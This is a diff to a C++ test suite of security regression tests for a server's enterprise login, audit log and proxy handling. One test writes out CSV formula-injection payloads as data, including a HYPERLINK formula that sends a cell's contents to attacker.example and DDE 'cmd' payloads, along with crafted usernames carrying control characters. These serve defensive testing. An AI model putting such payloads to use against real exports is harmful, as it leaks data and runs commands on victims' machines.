@@ -4,17 +4,22 @@
 // bodiless POSTs, uploads nobody may make, parallel password guesses,
 // throwaway user names, logins that would cost less than others, empty
 // accounts, floods of guessed keys and of one caller's requests, the
-// built-in password behind a proxy, and editors ingesting what the admin did
-// not allow. The real server over real HTTP (the real program for the proxy).
+// built-in password behind a proxy, editors ingesting what the admin did
+// not allow, logins that would fill the disk, formulas in the audit CSV,
+// floods from many addresses, and logins behind a proxy or over IPv6. The
+// real server over real HTTP (the real program for the proxy).
 
 #include <gtest/gtest.h>
 
 #include <atomic>
+#include <cstdio>
 #include <filesystem>
+#include <functional>
 #include <map>
 #include <set>
 #include <thread>
 
+#include "common/text.h"
 #include "enterprise/enterprise_test_util.h"
 #include "server/server_process_test_util.h"
 #include "support/raw_http.h"
@@ -177,13 +182,18 @@ TEST_F(EnterpriseAttackTest, DeepJsonIsRefusedOnEveryBodyRoute) {
   for (int level = 0; level < 50000; ++level) deep += "{\"a\":";
   deep += "1";
   for (int level = 0; level < 50000; ++level) deep += "}";
-  std::vector<Write> routes = writes();
-  routes.push_back({"POST", "/admin/login", "{}"});
-  for (const Write& write : routes) {
+  for (const Write& write : writes()) {
     if (write.body.empty()) continue;
     Reply reply = send(write.method, write.path, deep, with_key(boot_.api_key));
     EXPECT_EQ(reply.status, 422) << write.path << " " << reply.raw.body.substr(0, 200);
   }
+  // The login takes little: too deep within its bound, too long beyond it.
+  std::string deep_login;
+  for (std::size_t level = 0; level <= MAX_JSON_DEPTH; ++level) deep_login += "{\"a\":";
+  deep_login += "1" + std::string(MAX_JSON_DEPTH + 1, '}');
+  ASSERT_LT(deep_login.size(), LOGIN_MAX_BODY_BYTES);
+  EXPECT_EQ(send("POST", "/admin/login", deep_login).status, 422);
+  EXPECT_EQ(send("POST", "/admin/login", deep).status, 413);
   expect_untouched();
 }
 
@@ -345,10 +355,17 @@ TEST_F(EnterpriseAttackTest, EveryLoginCostsOnePasswordCheck) {
 // An account with an empty name or password is one anyone could open: no
 // such account is made, and no login without both opens a session.
 TEST_F(EnterpriseAttackTest, EmptyNamesAndPasswordsOpenNothing) {
-  for (const Json& body : {Json{{"username", ""}, {"password", ""}}, Json{{"username", ""}, {"password", "pw"}},
-                           Json{{"username", "nopw"}, {"password", ""}}}) {
-    Reply created = as_admin("POST", "/admin/users", body);
-    EXPECT_EQ(created.status, 422) << body;
+  // Names are trimmed; blank ones, ones holding control characters (or
+  // only invisible ones), and blank passwords are refused.
+  const std::vector<std::pair<std::string, std::string>> refused = {
+      {"", ""},         {"", "pw"},           {"nopw", ""},        {"  ", "pw"},           {"\t\n", "pw"},
+      {"\u3000", "pw"}, {"ann", "  "},         {"ann", "\t"},       {std::string("a\0b", 3), "pw"},
+      {"a\rb", "pw"},   {"ann\nadmin", "pw"}, {"a\x7f", "pw"},     {"a\u0085nn", "pw"},    {"\u202eadmin", "pw"},
+      {"a\u2028b", "pw"}, {"\u200b\u200b", "pw"}, {" \u200d ", "pw"},
+  };
+  for (const auto& [username, password] : refused) {
+    Reply created = as_admin("POST", "/admin/users", Json{{"username", username}, {"password", password}});
+    EXPECT_EQ(created.status, 422) << Json(username) << " / " << Json(password);
     EXPECT_TRUE(created.body.contains("detail")) << created.raw.body;
   }
   for (const Json& body : {Json::object(), Json{{"username", ""}, {"password", ""}}, Json{{"password", "pw"}},
@@ -358,6 +375,13 @@ TEST_F(EnterpriseAttackTest, EmptyNamesAndPasswordsOpenNothing) {
     EXPECT_EQ(login.raw.header("Set-Cookie"), "") << body;
   }
   expect_untouched();
+  // A name with blanks around it is the name without them.
+  Reply trimmed = as_admin("POST", "/admin/users", Json{{"username", " \tann\u3000"}, {"password", " her pw "}});
+  ASSERT_EQ(trimmed.status, 200) << trimmed.raw.body;
+  EXPECT_EQ(trimmed.body["username"], "ann");
+  EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", "ann"}, {"password", " her pw "}})).status, 200);
+  EXPECT_EQ(as_admin("POST", "/admin/users", Json{{"username", "ann "}, {"password", "pw"}}).status, 400)
+      << "the same name";
 }
 
 // One viewer's key sent a flood of requests that pushed every earlier row
@@ -447,6 +471,17 @@ TEST_F(EnterpriseAttackTest, TheBuiltInPasswordNeverReachesAProxysVisitors) {
     EXPECT_NE(*status, 0) << hosts;
     EXPECT_NE(refused.console().find("needs ZIRN_ADMIN_PASSWORD"), std::string::npos) << refused.console();
   }
+  // A blank password is no password: anyone could type it.
+  for (const char* blank : {" ", "  \t", "\n"}) {
+    testing_server::ServerProcess refused(data, dir_.path() / "blank.log",
+                                          {{"ZIRN_ENTERPRISE", "1"}, {"ZIRN_HOST", "127.0.0.1"},
+                                           {"ZIRN_ALLOWED_HOSTS", "zirn.lan"}, {"ZIRN_ADMIN_PASSWORD", blank}});
+    ASSERT_GT(refused.pid(), 0);
+    std::optional<int> status = refused.wait_for_exit(30);
+    ASSERT_TRUE(status.has_value()) << Json(blank) << ": it serves with a blank password";
+    EXPECT_NE(*status, 0) << Json(blank);
+    EXPECT_NE(refused.console().find("needs ZIRN_ADMIN_PASSWORD"), std::string::npos) << refused.console();
+  }
   {
     EnterpriseDB store(data);
     store.bootstrap("set-pw");
@@ -489,6 +524,189 @@ TEST_F(EnterpriseAttackTest, GuessedKeysAreAllAccountedForInTheLog) {
   }
   EXPECT_EQ(written, UNAUTHORIZED_ROWS_ALLOWED);
   EXPECT_EQ(written + counted, GUESSES);
+}
+
+// Five logins with a 20 MiB name each grew enterprise.db by 105 MB. A login
+// body is bounded (refused before it is read), and so is what a row keeps
+// of a name, or of any text a caller without a login chooses.
+TEST_F(EnterpriseAttackTest, ALoginCarriesLittleAndItsRowKeepsLess) {
+  namespace fs = std::filesystem;
+  const fs::path db_file = dir_.path() / "data" / "enterprise.db";
+  auto stored_bytes = [&] {
+    std::error_code error;
+    const auto wal = fs::file_size(db_file.string() + "-wal", error);
+    return fs::file_size(db_file) + (error ? 0 : wal);
+  };
+  const std::uintmax_t before = stored_bytes();
+  const std::string huge(20u << 20, 'n');
+  for (int attempt = 0; attempt < 3; ++attempt) {
+    EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", huge}, {"password", "x"}})).status, 413);
+  }
+  // Refused on its head: the server waits for none of it.
+  ::zirn::testing::RawConnection unsent(app_->bound_port());
+  ASSERT_TRUE(unsent.send("POST /admin/login HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\n"
+                          "Content-Length: 20971520\r\n\r\n{\"username\": \""));
+  EXPECT_EQ(::zirn::testing::status_of(unsent.read_response(5s)), 413);
+
+  // Within the bound, a long name is checked as any other; its row keeps
+  // a part of it.
+  std::string long_name;
+  while (long_name.size() + 8 < LOGIN_MAX_BODY_BYTES / 4) long_name += "né";  // é is sent as \\u00e9
+  EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", long_name}, {"password", "x"}})).status, 401);
+  const std::string long_path = "/" + std::string(4000, 'p');
+  EXPECT_EQ(get(long_path).status, 401);
+  Json rows = as_admin("GET", "/admin/audit?limit=-1").body["audit"];
+  bool named = false;
+  bool pathed = false;
+  for (const Json& row : rows) {
+    for (const char* field : {"username", "action", "resource", "detail", "ip"}) {
+      const std::size_t bound =
+          std::string_view(field) == "username" ? AUDIT_NAME_MAX_CODE_POINTS : AUDIT_TEXT_MAX_CODE_POINTS;
+      EXPECT_LE(code_point_count(row[field].get<std::string>()), bound) << field;
+    }
+    if (row["action"] == "login" && row["username"].get<std::string>().starts_with("nénéné")) {
+      named = true;
+      EXPECT_EQ(row["username"], cut_code_points(long_name, AUDIT_NAME_MAX_CODE_POINTS - 1) + "…");
+    }
+    if (row["action"] == "unauthorized" && row["detail"].get<std::string>().starts_with("GET /ppp")) {
+      pathed = true;
+      EXPECT_TRUE(row["detail"].get<std::string>().ends_with("p…"));
+    }
+  }
+  EXPECT_TRUE(named) << "the long name's attempt left its row";
+  EXPECT_TRUE(pathed) << "the long path's refusal left its row";
+  EXPECT_LT(stored_bytes(), before + (1u << 20));
+}
+
+// A login name chosen by anyone came out of the CSV export as a live
+// formula. Every value a spreadsheet would run shows as text.
+TEST_F(EnterpriseAttackTest, TheAuditCsvRunsNoFormulas) {
+  const std::string formulas[] = {"=HYPERLINK(\"http://attacker.example/?\"&A1,\"open\")", "+cmd|' /C calc'!A0",
+                                  "-2+3+cmd|' /C calc'!A0", "@SUM(1+1)*cmd|' /C calc'!A0", "\t=1+1", "\r=1+1",
+                                  " =1+1"};
+  for (const std::string& name : formulas) {
+    EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", name}, {"password", "x"}})).status, 401);
+  }
+  Reply csv = as_admin("GET", "/admin/audit?format=csv&action=login&limit=-1");
+  ASSERT_EQ(csv.status, 200);
+  for (const std::string& name : formulas) {
+    std::string quoted;
+    for (char c : name) quoted += c == '"' ? std::string("\"\"") : std::string(1, c);
+    EXPECT_NE(csv.raw.body.find(",\"'" + quoted + "\","), std::string::npos) << name;
+    EXPECT_EQ(csv.raw.body.find(",\"" + quoted + "\","), std::string::npos) << name;
+  }
+  // The JSON reply keeps the names as given.
+  EXPECT_EQ(as_admin("GET", "/admin/audit?action=login&limit=1").body["audit"][0]["username"], formulas[6]);
+}
+
+// 4,000 loopback addresses with 31 guessed keys each filled the whole log
+// (the fold was per address) and left no row of a signed-in user or a
+// login. Rows of requests without a login are now also bounded over all
+// addresses; what is not written one by one is counted, with its addresses.
+TEST_F(EnterpriseAttackTest, ManyAddressesWriteNoMoreRowsThanOne) {
+  enterprise_->clients = ClientAddresses({"127.0.0.1"});  // a proxy on this machine forwards them all
+  constexpr std::size_t ADDRESSES = 40;
+  constexpr std::size_t GUESSES = UNAUTHORIZED_ROWS_ALLOWED + 1;
+  // An IPv6 client's whole /64 is one address.
+  for (std::size_t guess = 0; guess < GUESSES; ++guess) {
+    get("/search?q=x", {{"X-Forwarded-For", "2001:db8:7:7::" + std::to_string(guess + 1)}});
+  }
+  for (std::size_t address = 0; address < ADDRESSES; ++address) {
+    for (std::size_t guess = 0; guess < GUESSES; ++guess) {
+      const std::string client = "10.7." + std::to_string(address) + ".1";
+      EXPECT_EQ(get("/search?q=x", {{"X-API-Key", "zirn_defa_guess" + std::to_string(guess)},
+                                    {"X-Forwarded-For", client}})
+                    .status,
+                401);
+    }
+  }
+  EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", "vera"}, {"password", "pw"}})).status, 200);
+  Json rows = as_admin("GET", "/admin/audit?limit=-1").body["audit"];
+  std::size_t written = 0;
+  std::size_t counted = 0;
+  std::size_t from_v6 = 0;
+  std::set<std::string> addresses;
+  for (const Json& row : rows) {
+    if (row["action"] == "unauthorized") {
+      ++written;
+      addresses.insert(row["ip"].get<std::string>());
+      if (row["ip"].get<std::string>().starts_with("2001:db8:7:7::")) ++from_v6;
+    }
+    if (row["action"] != "audit_dropped" || row["resource"] != "unauthorized") continue;
+    const std::string detail = row["detail"];
+    counted += std::stoul(detail.substr(0, detail.find(' ')));
+  }
+  EXPECT_EQ(written, UNAUTHORIZED_ROWS_ALL_ADDRESSES);
+  EXPECT_EQ(written + counted, ADDRESSES * GUESSES + GUESSES);
+  EXPECT_GT(addresses.size(), 1u) << "rows name the forwarded clients";
+  EXPECT_EQ(from_v6, UNAUTHORIZED_ROWS_ALLOWED);
+  bool login = false;
+  for (const Json& row : rows) login = login || (row["action"] == "login" && row["username"] == "vera");
+  EXPECT_TRUE(login) << "a login after the flood leaves its row";
+}
+
+// Behind the same-host proxy every caller had the proxy's address: any
+// caller's 30 wrong passwords locked out every login, the admin's too; over
+// IPv6 each address of one /64 had its own allowance. With the proxy named
+// in ZIRN_TRUSTED_PROXIES each client counts by the address the proxy
+// forwards, an IPv6 one by its /64; nobody else's forwarding header counts.
+TEST_F(EnterpriseAttackTest, LoginLimitsCountEachClientBehindANamedProxy) {
+  auto login = [&](const std::string& username, const std::string& password, const std::string& forwarded) {
+    return send("POST", "/admin/login", dumps(Json{{"username", username}, {"password", password}}),
+                {{"Content-Type", "application/json"}, {"X-Forwarded-For", forwarded}})
+        .status;
+  };
+  auto newest_login_ip = [&] {
+    return as_admin("GET", "/admin/audit?action=login&limit=1").body["audit"][0]["ip"].get<std::string>();
+  };
+  // No proxy named: the header is the caller's own to write, and ignored.
+  EXPECT_EQ(login("nobody", "guess", "198.51.100.1"), 401);
+  EXPECT_EQ(newest_login_ip(), "127.0.0.1");
+
+  enterprise_->clients = ClientAddresses({"127.0.0.1"});
+  auto failures_allowed = [&](const std::function<std::string(std::size_t)>& client) {
+    std::size_t checked = 0;
+    for (std::size_t idx = 0; idx < LOGIN_FAILURES_PER_ADDRESS + 3; ++idx) {
+      const int status = login("nobody-" + std::to_string(idx), "guess", client(idx));
+      if (status == 401) ++checked;
+      if (status != 401) EXPECT_EQ(status, 429);
+    }
+    return checked;
+  };
+  EXPECT_EQ(failures_allowed([](std::size_t) { return "203.0.113.7"; }), LOGIN_FAILURES_PER_ADDRESS);
+  EXPECT_EQ(newest_login_ip(), "203.0.113.7");
+  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD, "203.0.113.7"), 429);
+  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD, "198.51.100.2"), 200) << "another client is locked out";
+  // What a client writes left of the proxy's own entry is not its address.
+  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD, "198.51.100.2, 203.0.113.7"), 429);
+  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD, "198.51.100.2,203.0.113.7"), 429);
+
+  // Every address of one /64 shares one allowance; the next /64 has its own.
+  auto in_one_prefix = [](std::size_t idx) {
+    char suffix[16];
+    std::snprintf(suffix, sizeof suffix, "%zx", idx + 1);
+    return "2001:db8:1:2:" + std::string(suffix) + "::" + std::string(suffix);
+  };
+  EXPECT_EQ(failures_allowed(in_one_prefix), LOGIN_FAILURES_PER_ADDRESS);
+  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD, "2001:db8:1:2::ffff"), 429);
+  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD, "[2001:db8:1:3::1]"), 200);
+  EXPECT_EQ(newest_login_ip(), "2001:db8:1:3::1");
+}
+
+// Behind the proxy on this machine every caller came from loopback, so
+// commands, which run only for this machine's clients, ran for anyone the
+// proxy served. Through a named proxy the client is the one it forwards.
+TEST_F(EnterpriseAttackTest, ANamedProxysClientsAreNotThisMachine) {
+  enterprise_->clients = ClientAddresses({"127.0.0.1"});
+  const std::string echo = dumps(Json{{"cmd", "echo hi"}});
+  for (const char* client : {"203.0.113.7", "2001:db8::7", "192.168.1.20, 203.0.113.7"}) {
+    Reply forwarded = send("POST", "/exec", echo, with_key(boot_.api_key, {{"Content-Type", "application/json"},
+                                                                            {"X-Forwarded-For", client}}));
+    EXPECT_EQ(forwarded.status, 403) << client << " " << forwarded.raw.body;
+  }
+  // The proxy's own request is this machine's.
+  EXPECT_EQ(send("POST", "/exec", echo, with_key(boot_.api_key)).status, 200);
+  EXPECT_EQ(send("GET", "/cmd-history", "", with_key(boot_.api_key)).body["history"].size(), 1u);
 }
 
 // An editor ingests local files and folders only from the folders the admin
